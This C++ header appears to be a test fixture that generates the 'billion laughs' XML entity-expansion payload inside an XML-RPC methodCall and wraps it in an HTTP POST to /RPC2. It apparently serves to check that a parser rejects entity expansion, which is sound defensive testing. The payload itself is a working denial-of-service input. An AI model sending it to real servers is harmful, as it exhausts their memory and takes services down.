#pragma once
// The "billion laughs" XML: entities nested nine deep, ten references each, under 1 KB, that a
// parser which expands entities turns into 10^9 "lol"s (3 GB) for its one methodName.

#include <string>

namespace tq27::testing {

inline std::string billion_laughs_xml() {
  std::string xml = "<?xml version=\"1.0\"?>\n<!DOCTYPE lolz [\n<!ENTITY lol0 \"lol\">\n";
  for (int level = 1; level <= 9; ++level) {
    xml += "<!ENTITY lol" + std::to_string(level) + " \"";
    for (int i = 0; i < 10; ++i) xml += "&lol" + std::to_string(level - 1) + ";";
    xml += "\">\n";
  }
  xml += "]>\n<methodCall><methodName>&lol9;</methodName></methodCall>\n";
  return xml;
}

// The same as an HTTP request, as a client posts it.
inline std::string billion_laughs_post() {
  const std::string xml = billion_laughs_xml();
  return "POST /RPC2 HTTP/1.1\r\nContent-Type: text/xml\r\nContent-Length: " +
         std::to_string(xml.size()) + "\r\n\r\n" + xml;
}

}  // namespace tq27::testing
